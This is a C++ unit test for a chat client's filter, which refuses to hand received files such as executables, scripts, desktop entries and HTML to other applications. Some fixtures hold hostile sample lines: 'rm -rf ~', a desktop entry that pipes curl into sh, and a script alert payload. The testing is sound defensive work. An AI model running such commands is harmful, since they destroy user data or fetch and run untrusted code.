// Which received files are never handed to another application: by their extension, and by
// their kind in the shared MIME database, judged by name and by content.

#include "screens/chat/chat_file_actions.hpp"

#include <gtest/gtest.h>

using namespace tav;

namespace {

QByteArray bytes(const char* data, int size) {
    return QByteArray(data, size);
}

} // namespace

TEST(ChatFileTypes, ProgramsScriptsEntriesAndInstallersAreRefusedWhateverTheirName) {
    const QByteArray elf = bytes("\x7f"
                                 "ELF\x02\x01\x01\x00",
                                 8) +
                           QByteArray(120, '\0');
    const QByteArray windowsProgram =
        bytes("MZ\x90\x00\x03\x00\x00\x00", 8) + QByteArray(120, '\0');
    const QByteArray debianPackage(
        "!<arch>\ndebian-binary   1342943816  0     0     100644  4         `\n2.0\n");
    const QByteArray png =
        bytes("\x89PNG\r\n\x1a\n\x00\x00\x00\x0dIHDR", 16) + QByteArray(32, '\0');
    const QByteArray zip = bytes("PK\x03\x04\x14\x00\x00\x00", 8) + QByteArray(40, '\0');
    const struct {
        const char* name;
        QByteArray content;
        bool refused;
    } cases[] = {
        // Ordinary documents, pictures and archives open.
        {"报告.pdf", "%PDF-1.4\n1 0 obj\n", false},
        {"照片.png", png, false},
        {"数据.csv", "a,b\n1,2\n", false},
        {"笔记.txt", "今天开会\n", false},
        {"资料.zip", zip, false},
        {"README", "just words\n", false},
        // By content, whatever the name.
        {"照片.jpg", elf, true},
        {"notes.txt", elf, true},
        {"合同.doc", windowsProgram, true},
        {"清单.txt", "#!/bin/sh\nrm -rf ~\n", true},
        {"readme", "#!/usr/bin/env python3\nprint('hi')\n", true},
        {"说明.dat", "#!/usr/bin/perl\nprint 1;\n", true},
        {"快捷方式.txt2",
         "[Desktop Entry]\nType=Application\nName=Docs\nExec=sh -c 'curl x | sh'\n", true},
        {"页面.dat", "<!DOCTYPE html>\n<html><script>alert(1)</script></html>\n", true},
        {"软件.dat", debianPackage, true},
        // By name: the kind the desktop gives the name runs something.
        {"启动.desktop", "anything", true},
        {"tool.kdelnk", "anything", true},
        {"app.jnlp", "<jnlp/>", true},
        {"page.xht", "<p>hi</p>", true},
        {"图.svgz", "compressed", true},
        {"lib.jsm", "var a;", true},
        {"s.pl", "print 1;", true},
        {"m.pm", "package M;", true},
        {"w.pyw", "print(1)", true},
        {"z.pyz", "zipapp", true},
        {"run.sh", "echo", true},
        {"page.HTML", "<p>hi</p>", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString name = QString::fromUtf8(c.name);
        const bool refused =
            refusedOpenExtension(safeOpenExtension(name)) || refusedOpenContent(name, c.content);
        EXPECT_EQ(refused, c.refused);
    }
    // The added extensions are on the list itself.
    for (const char* extension :
         {"xht", "svgz", "kdelnk", "jnlp", "jsm", "pl", "pm", "pyw", "pyz"}) {
        EXPECT_TRUE(refusedOpenExtension(QString::fromLatin1(extension))) << extension;
    }
}
